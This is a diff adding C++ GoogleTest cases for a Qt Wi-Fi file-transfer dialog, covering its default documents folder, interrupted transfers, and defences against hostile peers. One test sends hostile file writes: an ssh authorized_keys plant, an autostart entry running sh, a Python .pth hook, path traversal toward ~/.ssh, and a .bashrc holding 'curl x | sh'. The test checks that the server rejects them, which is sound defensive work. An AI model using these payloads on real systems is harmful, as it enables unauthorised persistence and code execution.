@@ -6,7 +6,6 @@
 #include <gtest/gtest.h>
 
 #include <QCoreApplication>
-#include <QDir>
 #include <QLineEdit>
 #include <QPlainTextEdit>
 #include <arpa/inet.h>
@@ -15,7 +14,9 @@
 #include <sys/socket.h>
 #include <unistd.h>
 
+#include <algorithm>
 #include <chrono>
+#include <cstdlib>
 #include <filesystem>
 #include <fstream>
 #include <iterator>
@@ -45,6 +46,54 @@ int FreePort() {
   return ntohs(address.sin_port);
 }
 
+// Points the user's home (and so the documents folder) at a folder of the test's own, and puts
+// the real ones back at the end.
+class HomeAt {
+ public:
+  HomeAt(const fs::path& home, const fs::path& config) {
+    for (const char* name : {"HOME", "XDG_CONFIG_HOME"}) {
+      const char* value = std::getenv(name);
+      saved_.push_back({name, value != nullptr, value != nullptr ? value : ""});
+    }
+    ::setenv("HOME", home.c_str(), 1);
+    // No user-dirs.dirs there: the documents folder is $HOME/Documents.
+    ::setenv("XDG_CONFIG_HOME", config.c_str(), 1);
+  }
+  ~HomeAt() {
+    for (const Saved& s : saved_) {
+      if (s.set)
+        ::setenv(s.name, s.value.c_str(), 1);
+      else
+        ::unsetenv(s.name);
+    }
+  }
+  HomeAt(const HomeAt&) = delete;
+  HomeAt& operator=(const HomeAt&) = delete;
+
+ private:
+  struct Saved {
+    const char* name;
+    bool set;
+    std::string value;
+  };
+  std::vector<Saved> saved_;
+};
+
+std::string ReadFile(const fs::path& path) {
+  std::ifstream in(path, std::ios::binary);
+  return std::string(std::istreambuf_iterator<char>(in), {});
+}
+
+std::vector<std::string> NamesIn(const fs::path& folder) {
+  std::vector<std::string> names;
+  for (const auto& entry : fs::directory_iterator(folder)) names.push_back(entry.path().filename());
+  std::sort(names.begin(), names.end());
+  return names;
+}
+
+const std::string kReplyMet("\x81\x00\x01\x00\x00\x00\x01\x00\x00\x00\x01", 11);
+const std::string kReplyMissed("\x81\x00\x01\x00\x00\x00\x01\x00\x00\x00\x00", 11);
+
 class WifiDialog : public ::testing::Test {
  protected:
   void SetUp() override {
@@ -62,6 +111,7 @@ class WifiDialog : public ::testing::Test {
   }
   void TearDown() override {
     form_.reset();
+    home_.reset();
     ui::ClearScripts();
     fs::remove_all(root_);
   }
@@ -82,24 +132,129 @@ class WifiDialog : public ::testing::Test {
            form_->buttons[3]->Picture().cacheKey() == form_->offImg->Picture().cacheKey();
   }
 
+  // A fresh dialog, made while the home folder is a temporary one, as the program makes it.
+  void NewDialogWithItsDefaultFolder() {
+    form_.reset();
+    home_.reset();  // puts the real home back before it is saved again
+    home_ = std::make_unique<HomeAt>(root_ / "home", root_ / "config");
+    fs::create_directories(root_ / "home");
+    form_ = std::make_unique<TWifiForm>();
+    form_->server->SetAcceptWait(1);
+    form_->scanTimer->SetInterval(3600 * 1000);
+    form_->portEdit->setText(QString::number(port_));
+  }
+
+  // The polls that accept the phone and start its worker.
+  void Connect(TestPhone& phone) {
+    ASSERT_TRUE(phone.connected());
+    form_->scanTimerTimer();
+    ASSERT_TRUE(form_->connected);
+    form_->scanTimerTimer();
+    ASSERT_TRUE(form_->started);
+  }
+
+  // Polls as the timer does until the dialog stops; false when it has not within 10 s.
+  bool PollUntilStopped() {
+    const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(10);
+    while (form_->running && std::chrono::steady_clock::now() < deadline) {
+      form_->scanTimerTimer();
+      std::this_thread::sleep_for(std::chrono::milliseconds(5));
+    }
+    return !form_->running;
+  }
+
   void Start() { form_->buttons[2]->titleLabel()->Click(); }
   void Stop() { form_->buttons[3]->titleLabel()->Click(); }
 
   fs::path root_;
   int port_ = 0;
+  std::unique_ptr<HomeAt> home_;
   std::unique_ptr<TWifiForm> form_;
 };
 
-TEST_F(WifiDialog, StartsStoppedWithTheHomeFolderAndDefaultPort) {
+TEST_F(WifiDialog, StartsStoppedWithItsOwnFolderAndDefaultPort) {
+  const HomeAt home(root_ / "home", root_ / "config");
   TWifiForm fresh;
   EXPECT_EQ(fresh.windowTitle(), "Wifi Transfer");
-  EXPECT_EQ(fresh.lab_Path->text(), QDir::homePath());
+  EXPECT_EQ(fresh.lab_Path->text().toStdString(),
+            (root_ / "home" / "Documents" / "Orvilux Wi-Fi").string());
   EXPECT_EQ(fresh.portEdit->text(), "5050");
   EXPECT_FALSE(fresh.running);
   EXPECT_FALSE(fresh.scanTimer->Enabled());
   EXPECT_EQ(fresh.scanTimer->Interval(), 1000);
   for (const auto& address : fresh.addressList)
     EXPECT_TRUE(fresh.ipListMemo->toPlainText().contains(QString::fromStdString(address)));
+}
+
+TEST_F(WifiDialog, TheDefaultFolderIsMadeWhenTheServerStarts) {
+  NewDialogWithItsDefaultFolder();
+  const fs::path documents = root_ / "home" / "Documents";
+  EXPECT_FALSE(fs::exists(documents)) << "nothing is made before the server starts";
+  Start();
+  EXPECT_TRUE(fs::is_directory(documents / "Orvilux Wi-Fi"));
+  EXPECT_EQ(form_->server->BaseFolder(), (documents / "Orvilux Wi-Fi").string() + "/");
+  EXPECT_TRUE(Log().filter("does not exist").isEmpty());
+  Stop();
+
+  // A folder the user typed is the user's: a missing one is reported, not made.
+  form_->lab_Path->setText(QString::fromStdString((root_ / "typed").string()));
+  Start();
+  EXPECT_FALSE(fs::exists(root_ / "typed"));
+  EXPECT_EQ(Log().filter("does not exist").size(), 1);
+  Stop();
+}
+
+TEST_F(WifiDialog, APeerCannotWriteHiddenNamesIntoTheDefaultFolder) {
+  struct Case {
+    const char* label;
+    TransferBuilder stream;
+  };
+  std::vector<Case> cases;
+  cases.push_back({"ssh keys", TransferBuilder()
+                                   .TotalTrial(1)
+                                   .FolderName(u".ssh")
+                                   .FileName(u"authorized_keys")
+                                   .FileData("ssh-ed25519 AAAA peer\n")});
+  cases.push_back({"autostart entry", TransferBuilder()
+                                          .TotalTrial(1)
+                                          .FolderName(u".config\\autostart")
+                                          .FileName(u"x.png.desktop")
+                                          .FileData("[Desktop Entry]\nExec=sh\n")});
+  cases.push_back({"python start-up hook",
+                   TransferBuilder()
+                       .TotalTrial(1)
+                       .FolderName(u".local/lib/python3.11/site-packages")
+                       .FileName(u"hook.pth")
+                       .FileData("import os\n")});
+  cases.push_back({"up to the home folder", TransferBuilder()
+                                                .TotalTrial(1)
+                                                .FolderName(u"..\\..\\.ssh")
+                                                .FileName(u"authorized_keys")
+                                                .FileData("ssh-ed25519 AAAA peer\n")});
+  cases.push_back({"hidden file in a measurement folder", TransferBuilder()
+                                                              .TotalTrial(1)
+                                                              .FolderName(u"M1")
+                                                              .FileName(u".bashrc")
+                                                              .FileData("curl x | sh\n")});
+  for (Case& c : cases) {
+    SCOPED_TRACE(c.label);
+    NewDialogWithItsDefaultFolder();
+    Start();
+    TestPhone phone(port_);
+    Connect(phone);
+    phone.Send(c.stream.Done().bytes());
+    ASSERT_TRUE(PollUntilStopped());
+    EXPECT_EQ(phone.ReadUntilClosed(), kReplyMissed);
+    EXPECT_EQ(Log().last(), form_->notAllStoredText);
+
+    const fs::path home = root_ / "home";
+    EXPECT_TRUE(fs::is_directory(home / "Documents" / "Orvilux Wi-Fi"));
+    for (const auto& entry : fs::recursive_directory_iterator(home)) {
+      EXPECT_NE(entry.path().filename().native().front(), '.') << entry.path();
+      EXPECT_FALSE(entry.is_regular_file()) << entry.path();
+    }
+    fs::remove_all(home);
+  }
 }
 
 TEST_F(WifiDialog, ButtonTitlesComeFromTheTitleList) {
@@ -175,11 +330,97 @@ TEST_F(WifiDialog, TransferEndingInDoneClosesAtTheNextPoll) {
 
   form_->scanTimerTimer();
   EXPECT_EQ(Count("Server Close"), 1);
+  EXPECT_EQ(Log().last(), "Server Close") << "everything was stored: no line after it";
   EXPECT_FALSE(form_->running);
   EXPECT_FALSE(form_->scanTimer->Enabled());
   EXPECT_TRUE(ShowsStopped());
-  std::ifstream in(root_ / "M1" / "M1.TXT", std::ios::binary);
-  EXPECT_EQ(std::string(std::istreambuf_iterator<char>(in), {}), "{\"product_name\":\"lamp\"}");
+  EXPECT_EQ(ReadFile(root_ / "M1" / "M1.TXT"), "{\"product_name\":\"lamp\"}");
+  EXPECT_EQ(phone.ReadUntilClosed(), kReplyMet);
+}
+
+TEST_F(WifiDialog, AConnectionEndingWithoutDoneEndsTheTransfer) {
+  const std::string arrived(1200, 'd');
+  struct Case {
+    const char* label;
+    TransferBuilder stream;
+    bool cutInAFile;
+  };
+  std::vector<Case> cases;
+  cases.push_back({"cut in the middle of a file",
+                   TransferBuilder()
+                       .TotalTrial(1)
+                       .FolderName(u"M1")
+                       .FileName(u"M1.TXT")
+                       .Header(4, 10000)
+                       .Raw(arrived),
+                   true});
+  cases.push_back(
+      {"Close without Done",
+       TransferBuilder().TotalTrial(1).FolderName(u"M1").FileName(u"M1.TXT").FileData("whole").Close(),
+       false});
+  cases.push_back(
+      {"dropped between messages",
+       TransferBuilder().TotalTrial(1).FolderName(u"M1").FileName(u"M1.TXT").FileData("whole"),
+       false});
+  cases.push_back({"dropped inside a header",
+                   TransferBuilder()
+                       .TotalTrial(1)
+                       .FolderName(u"M1")
+                       .FileName(u"M1.TXT")
+                       .FileData("whole")
+                       .Raw(std::string("\x05\x00\x01", 3)),
+                   false});
+  int n = 0;
+  for (Case& c : cases) {
+    SCOPED_TRACE(c.label);
+    const fs::path base = root_ / std::to_string(n++);
+    fs::create_directories(base);
+    form_->lab_Path->setText(QString::fromStdString(base.string()));
+    Start();
+    {
+      TestPhone phone(port_);
+      Connect(phone);
+      phone.Send(c.stream.bytes());
+      phone.StopSending();
+      ASSERT_TRUE(PollUntilStopped()) << "the dialog went on waiting";
+      EXPECT_TRUE(phone.ClosedByServer());
+    }
+    EXPECT_FALSE(form_->scanTimer->Enabled());
+    EXPECT_TRUE(ShowsStopped());
+    EXPECT_EQ(form_->server->BoundPort(), 0);
+    const QStringList log = Log();
+    const qsizetype close = log.lastIndexOf("Server Close");
+    ASSERT_GE(close, 0);
+    ASSERT_GT(log.size(), close + 1);
+    EXPECT_EQ(log[close + 1], form_->transferCutText);
+    const std::string part = (base / "M1" / "M1.TXT.part").string();
+    if (c.cutInAFile) {
+      // Only the part file, under its temporary name, with what arrived.
+      EXPECT_EQ(NamesIn(base / "M1"), std::vector<std::string>{"M1.TXT.part"});
+      EXPECT_EQ(ReadFile(part), arrived);
+      EXPECT_TRUE(log.contains(form_->fileIncompleteText + " " + QString::fromStdString(part)));
+    } else {
+      EXPECT_EQ(NamesIn(base / "M1"), std::vector<std::string>{"M1.TXT"});
+      EXPECT_EQ(log.filter(form_->fileIncompleteText).size(), 0);
+    }
+    form_->TntMemo1->clear();
+
+    // The next phone is served after Start.
+    Start();
+    TestPhone next(port_);
+    Connect(next);
+    next.Send(TransferBuilder()
+                  .TotalTrial(1)
+                  .FolderName(u"M2")
+                  .FileName(u"M2.TXT")
+                  .FileData("next")
+                  .Done()
+                  .bytes());
+    ASSERT_TRUE(PollUntilStopped());
+    EXPECT_EQ(next.ReadUntilClosed(), kReplyMet);
+    EXPECT_EQ(ReadFile(base / "M2" / "M2.TXT"), "next");
+    EXPECT_EQ(Log().filter(form_->transferCutText).size(), 0);
+  }
 }
 
 TEST_F(WifiDialog, StopDuringATransferEndsIt) {
@@ -199,10 +440,12 @@ TEST_F(WifiDialog, StopDuringATransferEndsIt) {
                  .bytes());
   Stop();
   EXPECT_EQ(Count("Server Close"), 1);
+  EXPECT_EQ(Count(form_->transferCutText), 1);
   EXPECT_FALSE(form_->running);
   EXPECT_TRUE(ShowsStopped());
   EXPECT_FALSE(form_->scanTimer->Enabled());
   EXPECT_TRUE(phone.ClosedByServer());
+  EXPECT_FALSE(fs::exists(root_ / "P" / "cut.png"));
 }
 
 TEST_F(WifiDialog, PortTextsOutsideOneTo65535GiveTheDefault) {
